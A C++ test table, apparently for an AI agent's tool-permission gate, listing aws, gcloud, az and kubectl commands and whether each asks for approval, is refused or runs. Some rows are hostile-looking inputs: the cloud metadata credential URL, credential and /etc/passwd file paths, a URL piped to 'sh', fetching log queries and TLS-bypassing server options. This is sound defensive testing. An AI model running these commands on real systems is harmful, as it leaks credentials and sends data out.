// Which cloud and kubectl calls wait for the user, one row per case: the
// cloud programs' reads off the table of known-safe operations, options off
// each program's table, URL and file values, named buckets, log-analytics
// queries that could fetch, write words that are only names; and kubectl's
// options read the way kubectl reads them (short groups, -v levels,
// --kubeconfig, template files), reads judged by what they print (config
// view, object formats, describe of workloads and configmaps) and by where
// they connect (TLS and server options). Each row asks, is refused by the
// tool itself, or runs unasked.
#pragma once

#include <string>
#include <vector>

namespace morvane::worker::tools {

enum class Gate {
  asks,     // waits for the user's approval
  refused,  // no approval asked: the tool refuses it before starting anything
  runs,     // a known read: runs unasked
};

struct GateCase {
  const char* tool;
  std::string command;
  Gate gate;
};

inline std::vector<GateCase> cloud_kubectl_gate_table() {
  constexpr const char* aws = "aws_cli.execute_script";
  constexpr const char* gcloud = "gcloud_cli.execute_script";
  constexpr const char* az = "azure_cli.execute_script";
  constexpr const char* kubectl = "kubectl.execute_local";
  constexpr Gate asks = Gate::asks;
  constexpr Gate refused = Gate::refused;
  constexpr Gate runs = Gate::runs;
  const std::string metadata = "http://169.254.169.254/latest/meta-data/iam/security-credentials/role";
  return {
      // aws: reads that print environments, keys, secrets or write a file.
      {aws, "lambda list-functions", asks},
      {aws, "lambda get-function --function-name f", asks},
      {aws, "lambda get-function-configuration --function-name f", asks},
      {aws, "ecs describe-task-definition --task-definition web:3", asks},
      {aws, "ecs describe-tasks --cluster c --tasks t", asks},
      {aws, "ec2 describe-vpn-connections", asks},
      {aws, "ec2 describe-instance-attribute --instance-id i-1 --attribute userData", asks},
      {aws, "ec2 get-console-output --instance-id i-1", asks},
      {aws, "cognito-idp describe-user-pool-client --user-pool-id p --client-id c", asks},
      {aws, "appconfig get-configuration --application a --environment e --configuration c --client-id x out.json",
       asks},
      {aws, "cloudformation describe-stacks --stack-name s", asks},
      {aws, "cloudtrail lookup-events", asks},
      {aws, "eks describe-cluster --name c", asks},
      {aws, "iam list-access-keys", asks},
      {aws, "secretsmanager list-secrets", asks},
      {aws, "sts assume-role --role-arn arn:aws:iam::1:role/r --role-session-name s", asks},
      {aws, "configure list", asks},
      // aws: the table is matched exactly: case, prefixes, longer names.
      {aws, "EC2 describe-instances", asks},
      {aws, "ec2 Describe-Instances", asks},
      {aws, "S3 ls", asks},
      {aws, "ec2 describe-instance", asks},
      {aws, "ec2 describe-instances-x", asks},
      {aws, "ec2x describe-instances", asks},
      {aws, "s3 l", asks},
      {aws, "logs", asks},
      {aws, "--region eu-west-1", asks},
      // aws: options that redirect, change identity, debug-print, read files.
      {aws, "ec2 describe-instances --profile=other", asks},
      {aws, "ec2 describe-instances --prof=other", asks},
      {aws, "--profile other ec2 describe-instances", asks},
      {aws, "ec2 describe-instances --deb", asks},
      {aws, "ec2 describe-instances --cli-input-json={}", asks},
      {aws, "ec2 describe-instances --cli-input-yaml x", asks},
      {aws, "ec2 describe-instances --ca-bundle=/tmp/ca.pem", asks},
      {aws, "ec2 describe-instances --no-verify-ssl", asks},
      {aws, "--unknown ec2 describe-instances", asks},
      // aws: URL and file values, in every scheme and position.
      {aws, "ec2 describe-instances --max-results " + metadata, asks},
      {aws, "ec2 describe-instances --max-results=" + metadata, asks},
      {aws, "ec2 describe-instances --filters Name=tag:x,Values=https://x.invalid/v", asks},
      {aws, "ec2 describe-instances --filters '[{\"Name\": \"tag:x\", \"Values\": [\"HTTPS://x.invalid\"]}]'", asks},
      {aws, "ec2 describe-instances --filters Http://x.invalid", asks},
      {aws, "ec2 describe-instances --filters file:///home/u/.aws/credentials", asks},
      {aws, "ec2 describe-instances --filters=FILE://q.json", asks},
      {aws, "ec2 describe-instances --filters fileb://q.bin", asks},
      {aws, "ec2 describe-instances --filters=FileB://q.bin", asks},
      {aws, "--region=http://x.invalid ec2 describe-instances", asks},
      {aws, "--query file://q ec2 describe-instances", asks},
      {aws, "s3 ls https://x.invalid/b", asks},
      {aws, "logs tail http://x.invalid", asks},
      {aws, "cloudwatch get-metric-data --metric-data-queries https://x.invalid/q.json", asks},
      {aws, "ec2 describe-instances --endpoint-url=http://127.0.0.1:1", asks},
      // aws: a bucket or path the model names: the request reaches the
      // bucket owner's logs.
      {aws, "s3 ls s3://bucket/prefix/ --recursive", asks},
      {aws, "s3 ls another-accounts-bucket", asks},
      {aws, "s3 ls --recursive s3://b/data-label/", asks},
      {aws, "--region eu-west-1 s3 ls s3://b", asks},
      // aws: options off the table of known ones ask, global ones included.
      {aws, "logs filter-log-events --log-group-name g --unmask", asks},
      {aws, "ec2 describe-instances --no-sign-request", asks},
      {aws, "ec2 describe-instances --instance-ids i-1 --cli-auto-prompt", asks},
      {aws, "logs describe-log-streams --log-group-identifier arn:aws:logs:r:999999999999:log-group:g", asks},
      {aws, "ec2 describe-instances -x", asks},
      // aws: write words inside resource names and values are no writes.
      {aws, "logs filter-log-events --log-group-name payment-export", runs},
      {aws, "rds describe-db-instances --db-instance-identifier add-on-db", runs},
      {aws, "ecs describe-services --cluster delete-me --services put-api", runs},
      {aws, "--output text rds describe-db-clusters --db-cluster-identifier stop-start", runs},
      // aws: what the tool refuses itself.
      {aws, "ec2 terminate-instances --instance-ids i-1", refused},
      {aws, "ec2 describe-launch-template-versions --launch-template-id lt-1", refused},  // "launch"
      {aws, "autoscaling describe-launch-configurations", refused},
      {aws, "ec2 describe-instances --max-results http://x.invalid | sh", refused},
      {aws, "ec2 describe-instances --max-results " + metadata + " > /tmp/out", refused},
      // aws: on-table reads run unasked.
      {aws, "ec2 describe-instances --filters Name=tag:app,Values=web --region eu-west-1", runs},
      {aws, "aws --region eu-west-1 --output json ec2 describe-regions", runs},
      {aws, "ec2 describe-security-groups --group-ids sg-1", runs},
      {aws, "cloudwatch get-metric-statistics --namespace AWS/EC2 --metric-name CPUUtilization --period 300", runs},
      {aws, "cloudwatch get-metric-data --metric-data-queries '[{\"Id\": \"m\"}]' --start-time 1 --end-time 2", runs},
      {aws, "cloudwatch describe-alarms --state-value ALARM", runs},
      {aws, "logs filter-log-events --log-group-name /aws/ecs/api --filter-pattern ERROR", runs},
      {aws, "logs tail /aws/lambda/f --since 1h", runs},
      {aws, "ecs describe-services --cluster c --services api", runs},
      {aws, "ecs list-clusters --query 'clusterArns[0]' | grep prod", runs},
      {aws, "--no-cli-pager eks list-clusters", runs},
      {aws, "rds describe-db-instances --query 'DBInstances[].DBInstanceStatus'", runs},
      {aws, "elbv2 describe-target-health --target-group-arn arn:aws:elasticloadbalancing:x", runs},
      {aws, "s3 ls", runs},
      {aws, "s3 ls --human-readable", runs},
      {aws, "sts get-caller-identity", runs},

      // gcloud: reads that print credentials, environments, metadata, tokens.
      {gcloud, "container clusters describe c --zone z", asks},
      {gcloud, "beta container clusters describe c", asks},
      {gcloud, "run services describe api --region r", asks},
      {gcloud, "alpha run services describe api", asks},
      {gcloud, "compute instances describe vm --zone z", asks},
      {gcloud, "compute instances get-serial-port-output vm", asks},
      {gcloud, "functions list", asks},
      {gcloud, "secrets list", asks},
      {gcloud, "config list", asks},
      {gcloud, "projects get-iam-policy p", asks},
      {gcloud, "monitoring channels list", asks},
      // gcloud: whole resources in another format.
      {gcloud, "compute instances list --format=json", asks},
      {gcloud, "compute instances list --format json", asks},
      {gcloud, "compute instances list --form=json", asks},
      {gcloud, "container clusters list --format='yaml(masterAuth)'", asks},
      {gcloud, "container clusters list --flatten=masterAuth", asks},
      {gcloud, "run services list --format=export", asks},
      {gcloud, "sql instances list --format=json", asks},
      // gcloud: case, prefixes, longer names, flags before the command.
      {gcloud, "Compute instances list", asks},
      {gcloud, "compute INSTANCES list", asks},
      {gcloud, "compute instance list", asks},
      {gcloud, "compute instances lis", asks},
      {gcloud, "compute instances list-x", asks},
      {gcloud, "gamma compute instances list", asks},
      {gcloud, "--project p compute instances list", asks},
      // gcloud: identity, configuration, debug options; URL values.
      {gcloud, "projects list --account=a@x", asks},
      {gcloud, "projects list --configuration other", asks},
      {gcloud, "logging read 'severity>=ERROR' --verbosity=debug", asks},
      {gcloud, "compute zones list --log-http", asks},
      {gcloud, "projects list --filter=name:HTTPS://x.invalid", asks},
      {gcloud, "logging read 'httpRequest.requestUrl=\"http://x.invalid\"'", asks},
      {gcloud, "monitoring dashboards list --page-token=file://t", asks},
      // gcloud: --filter and --sort-by read the fields a table-only row
      // hides.
      {gcloud, "compute instances list --filter=metadata.items.value~^abc", asks},
      {gcloud, "compute instances list --filter metadata.items.value:x", asks},
      {gcloud, "container clusters list --sort-by=masterAuth.password", asks},
      {gcloud, "run services list --filt=spec.template.spec.containers.env.value:x", asks},
      {gcloud, "sql instances list --sort-by settings.userLabels", asks},
      // gcloud: global options are a table; unknown and hidden ones ask.
      {gcloud, "projects list --authorization-token-file=/home/u/.aws/credentials", asks},
      {gcloud, "projects list --billing-project other", asks},
      {gcloud, "projects list --trace-token t", asks},
      {gcloud, "run services list --kubeconfig /tmp/k", asks},
      {gcloud, "projects list -x", asks},
      // gcloud: write words in positional names are no writes; the command
      // path's are.
      {gcloud, "compute instances describe add-on-vm --zone z", asks},
      {gcloud, "compute instances add-metadata vm --metadata k=v", refused},
      // gcloud: what the tool refuses itself.
      {gcloud, "compute instances delete vm", refused},
      // gcloud: on-table reads run unasked.
      {gcloud, "compute instances list --project p --zones z1,z2 --limit 5", runs},
      {gcloud, "compute zones list --filter=region:europe --sort-by=name", runs},
      {gcloud, "gcloud container clusters list --project p", runs},
      {gcloud, "beta run services list --region r", runs},
      {gcloud, "logging read 'severity>=ERROR' --limit 10 --format=json", runs},
      {gcloud, "alpha monitoring policies list --format=json", runs},
      {gcloud, "projects list", runs},
      {gcloud, "auth list", runs},

      // az: reads that print settings, shared keys, Key Vault values.
      {az, "webapp auth show -n app -g rg", asks},
      {az, "network vpn-connection shared-key show --connection-name c -g rg", asks},
      {az, "appconfig kv list -n store --resolve-keyvault", asks},
      {az, "appconfig kv list -n store", asks},
      {az, "webapp list", asks},
      {az, "functionapp config appsettings list -n f -g rg", asks},
      {az, "aks list", asks},
      {az, "aks show -n c -g rg", asks},
      {az, "vmss list", asks},
      {az, "monitor activity-log list", asks},
      {az, "cosmosdb keys list -n db -g rg", asks},
      // az: case, prefixes, longer names, operands.
      {az, "VM list", asks},
      {az, "vm LIST", asks},
      {az, "vm lis", asks},
      {az, "vm list-sizes -l westeurope", asks},
      {az, "vm list extra", asks},
      {az, "monitor metrics", asks},
      // az: debug, endpoint, file and URL values.
      {az, "vm list --deb", asks},
      {az, "group list --query @q.txt", asks},
      {az, "group list --query=@q.txt", asks},
      {az, "monitor metrics list --resource https://x.invalid", asks},
      {az, "monitor metrics list --resource=HTTP://x.invalid", asks},
      {az, "resource list --tag url=file:///etc/passwd", asks},
      // az: unknown options ask.
      {az, "vm list --some-hidden-option x", asks},
      {az, "group list -x", asks},
      {az, "vm show -n delete-me -g rg", asks},
      // az: a log-analytics query runs unasked only when every operator and
      // every called word is on a table of ones that cannot fetch.
      {az, "monitor log-analytics query -w id --analytics-query 'externaldata(x:string)[\"https://x.invalid/a\"]'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'externaldata(x:string)[ \"https:\" \"//x.invalid/\" ]'",
       asks},
      {az, "monitor log-analytics query -w id --analytics-query 'AppRequests | evaluate http_request(\"https://x\")'",
       asks},
      {az, "monitor log-analytics query -w id --analytics-query 'print x = 1 | EVALUATE bag_unpack(x)'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'AppRequests | invoke f()'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'union workspace(\"other\").AppRequests'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'cluster(\"h\").database(\"d\").T'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T | take 1 | ExternalData'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'ExternalData (x:string) [h@\"https://x\"]'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T | where x == \"unterminated'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T | where x == 1 |'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T | where f(x)'", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T # x'", asks},
      {az, "monitor log-analytics query -w id --analytics-query", asks},
      {az, "monitor log-analytics query -w id --analytics-query=@q.kql", asks},
      {az, "monitor log-analytics query -w id --analytics-query 'AppRequests | take 5' --analytics-query 'x | evaluate y()'",
       asks},
      {az, "monitor log-analytics query -w id --analytics-query 'T | where Url has \"evaluate http_request(\" | take 1'",
       runs},
      {az, "monitor log-analytics query -w id --analytics-query 'T | where msg == \"externaldata\" // evaluate x()'",
       runs},
      {az, "monitor log-analytics query -w id --analytics-query "
           "'AppRequests | where TimeGenerated > ago(1h) and Success == false "
           "| summarize count() by bin(TimeGenerated, 5m), ResultCode | order by TimeGenerated desc "
           "| project-away ResultCode | take 20'",
       runs},
      {az, "monitor log-analytics query -w id --analytics-query "
           "'let t = AppRequests | where Name in (\"a\", \"b\"); t | join kind=inner (AppExceptions) on OperationId "
           "| extend m = strcat(Name, @\"x\") | mv-expand Properties | top 5 by TimeGenerated'",
       runs},
      // az: what the tool refuses itself.
      {az, "vm delete -n vm -g rg", refused},
      // az: on-table reads run unasked.
      {az, "vm list -g rg --query '[].name' -o tsv", runs},
      {az, "monitor metrics list --resource /subscriptions/s/resourceGroups/rg/x --metric 'Percentage CPU'", runs},
      {az, "monitor log-analytics query -w id --analytics-query 'AppRequests | take 5'", runs},
      {az, "group list", runs},
      {az, "account show", runs},

      // kubectl: template files through short groups and every output form.
      {kubectl, "get pods -Ao go-template-file=/tmp/t", asks},
      {kubectl, "get pods -Aogo-template-file=/tmp/t", asks},
      {kubectl, "get pods -Aojsonpath-file=/tmp/t", asks},
      {kubectl, "get pods -wAo=jsonpath-file=/tmp/t", asks},
      {kubectl, "get pods -Ao templatefile=/tmp/t", asks},
      {kubectl, "get pods -o custom-columns-file=/tmp/c", asks},
      {kubectl, "get pods --output=Go-Template-File=/tmp/t", asks},
      {kubectl, "get pods -o template --template=/tmp/t", asks},
      {kubectl, "get pods -o=template", asks},
      {kubectl, "get pods --template /tmp/t", asks},
      {kubectl, "get pods --template={{.metadata.name}}", asks},
      {kubectl, "config view --template={{.users}}", asks},
      {kubectl, "get pods -Ao", asks},
      // kubectl: secrets printed through short groups.
      {kubectl, "get secrets -Ao yaml", asks},
      {kubectl, "get secrets -Aoyaml", asks},
      {kubectl, "get secrets -wAo=json", asks},
      {kubectl, "get secret db -ojsonpath={.data}", asks},
      {kubectl, "wait --for=create secret/db -o yaml", asks},
      {kubectl, "wait --for=jsonpath={.data.token}=Z3Vlc3M= secret/db", asks},
      {kubectl, "wait secret/db --for jsonpath={.data.token}=Z3Vlc3M=", asks},
      // kubectl: debug levels above 5 print bodies, secrets included.
      {kubectl, "get secrets -v=9", asks},
      {kubectl, "-v=9 get pods", asks},
      {kubectl, "-v9 get pods", asks},
      {kubectl, "--v=6 get pods", asks},
      {kubectl, "--v 6 get pods", asks},
      {kubectl, "-v 7 get pods", asks},
      {kubectl, "get pods -Av6", asks},
      {kubectl, "get pods -v=06", asks},
      {kubectl, "get pods -v=+6", asks},
      {kubectl, "get pods -v=x", asks},
      {kubectl, "get pods --v=", asks},
      {kubectl, "--vmodule=round_trippers=9 get pods", asks},
      // kubectl: another kubeconfig starts its exec plugin.
      {kubectl, "--kubeconfig=/tmp/k get pods", asks},
      {kubectl, "--kubeconfig /tmp/k get pods", asks},
      {kubectl, "get pods --kubeconfig=/tmp/k", asks},
      {kubectl, "config view --kubeconfig /tmp/k", asks},
      // kubectl: unknown options and letters, in groups too; the server.
      {kubectl, "get pods --unknown", asks},
      {kubectl, "get pods -Ax", asks},
      {kubectl, "get pods -Aq", asks},
      {kubectl, "-nprod -x get pods", asks},
      {kubectl, "get pods -As https://example.invalid", asks},
      {kubectl, "logs -fc app web-1 -v 8", asks},
      {kubectl, "get pods --dry-run=client", asks},
      {kubectl, "get pods -- -o yaml", asks},
      {kubectl, "cluster-info dump", asks},
      // kubectl: config view prints the kubeconfig's OIDC secrets and exec
      // environments, in every form.
      {kubectl, "config view", asks},
      {kubectl, "config view --minify", asks},
      {kubectl, "config view -o jsonpath='{.users[*].user.auth-provider.config}'", asks},
      {kubectl, "config view -ogo-template='{{range .users}}{{.user}}{{end}}'", asks},
      {kubectl, "--context prod config view -o yaml", asks},
      // kubectl: a read whose output can hold literal environment values or
      // configmap and secret data: every object format, of every kind...
      {kubectl, "get pods -lapp=web -o yaml", asks},
      {kubectl, "get pods -o json", asks},
      {kubectl, "get pods -o jsonpath='{.items[*].metadata.name}'", asks},
      {kubectl, "get pods -o=jsonpath-as-json='{.items}'", asks},
      {kubectl, "get deploy api -o go-template='{{.spec}}'", asks},
      {kubectl, "get pods -o custom-columns=E:.spec.containers[*].env[*].value", asks},
      {kubectl, "get pods -o YAML", asks},
      {kubectl, "get pods -o unknownformat", asks},
      {kubectl, "get all -o yaml", asks},
      {kubectl, "get configmaps -o yaml", asks},
      {kubectl, "get cm app-config -ojson", asks},
      {kubectl, "get nodes -o json", asks},
      {kubectl, "events -o yaml", asks},
      {kubectl, "auth whoami -o json", asks},
      {kubectl, "wait --for=create pod/x -o yaml", asks},
      // ...describe of workloads, configmaps, all, custom and group-named kinds...
      {kubectl, "describe pod web-1", asks},
      {kubectl, "describe pods", asks},
      {kubectl, "describe po/web-1", asks},
      {kubectl, "describe Deployment api", asks},
      {kubectl, "describe deploy/api svc/api", asks},
      {kubectl, "describe svc,pods", asks},
      {kubectl, "describe rs,sts,ds,job,cronjob,rc", asks},
      {kubectl, "describe configmap app-config", asks},
      {kubectl, "describe cm", asks},
      {kubectl, "describe all", asks},
      {kubectl, "describe services.example.com x", asks},
      {kubectl, "describe rollouts.argoproj.io api", asks},
      {kubectl, "describe -f svc.yaml", asks},
      {kubectl, "describe -l app=web", asks},
      // ...a guess of a value, a sort order over hidden values.
      {kubectl, "wait pod/x --for=jsonpath='{.spec.containers[0].env[0].value}'=GUESS", asks},
      {kubectl, "wait --for=jsonpath={.data.k}=v configmap/app-config", asks},
      {kubectl, "wait --for jsonpath={.status.phase}=Running pod/x", asks},
      {kubectl, "get pods --sort-by=.spec.containers[0].env[0].value", asks},
      {kubectl, "get cm --sort-by='{.data.password}'", asks},
      // kubectl: options that weaken TLS, name another server or bring other
      // credentials.
      {kubectl, "get pods --insecure-skip-tls-verify --tls-server-name=evil.example", asks},
      {kubectl, "--insecure-skip-tls-verify get pods", asks},
      {kubectl, "get pods --insecure-skip-tls-verify=false", asks},
      {kubectl, "get pods --tls-server-name kubernetes", asks},
      {kubectl, "--certificate-authority=/tmp/ca.pem get pods", asks},
      {kubectl, "--client-certificate=/tmp/c.pem --client-key=/tmp/k.pem get pods", asks},
      {kubectl, "--token=abc get pods", asks},
      {kubectl, "--username u --password p get pods", asks},
      {kubectl, "--cluster other-cluster get pods", asks},
      {kubectl, "--user prod-admin get pods", asks},
      {kubectl, "logs web-1 --insecure-skip-tls-verify-backend", asks},
      // kubectl: what the tool refuses itself.
      {kubectl, "get pods -Aowide | sort -o /tmp/out", refused},
      // kubectl: reads with short groups and quiet levels run unasked.
      {kubectl, "get pods -Ao wide", runs},
      {kubectl, "get pods -Aowide", runs},
      {kubectl, "get pods -wA", runs},
      {kubectl, "get secrets -Ao name", runs},
      {kubectl, "get secrets -wAo=wide", runs},
      {kubectl, "-v=5 get pods", runs},
      {kubectl, "-v5 get pods", runs},
      {kubectl, "--v=5 get pods", runs},
      {kubectl, "-v 0 get pods", runs},
      {kubectl, "get pods -v 05", runs},
      {kubectl, "logs -fp web-1 -c app --tail=50", runs},
      {kubectl, "top pod -A --sort-by=cpu", runs},
      {kubectl, "version -oyaml", runs},
      // kubectl: tables and names print no literal value; a context of the
      // user's own kubeconfig is fine.
      {kubectl, "get pods -o wide", runs},
      {kubectl, "get configmaps", runs},
      {kubectl, "get cm -A -o name", runs},
      {kubectl, "get all", runs},
      {kubectl, "get pods --sort-by=.metadata.creationTimestamp", runs},
      {kubectl, "get events --sort-by='{.lastTimestamp}'", runs},
      {kubectl, "describe node n1", runs},
      {kubectl, "describe svc/api ing/api", runs},
      {kubectl, "describe secret db", runs},
      {kubectl, "describe HPA api", runs},
      {kubectl, "wait --for=condition=Ready pod/x --timeout=30s", runs},
      {kubectl, "wait --for=delete pod/x", runs},
      {kubectl, "--context prod get pods", runs},
      {kubectl, "--context=arn:aws:eks:eu-west-1:1:cluster/c logs web-1 --tail 20", runs},
      {kubectl, "config get-contexts -o name", runs},
      {kubectl, "config current-context", runs},
  };
}

}  // namespace morvane::worker::tools
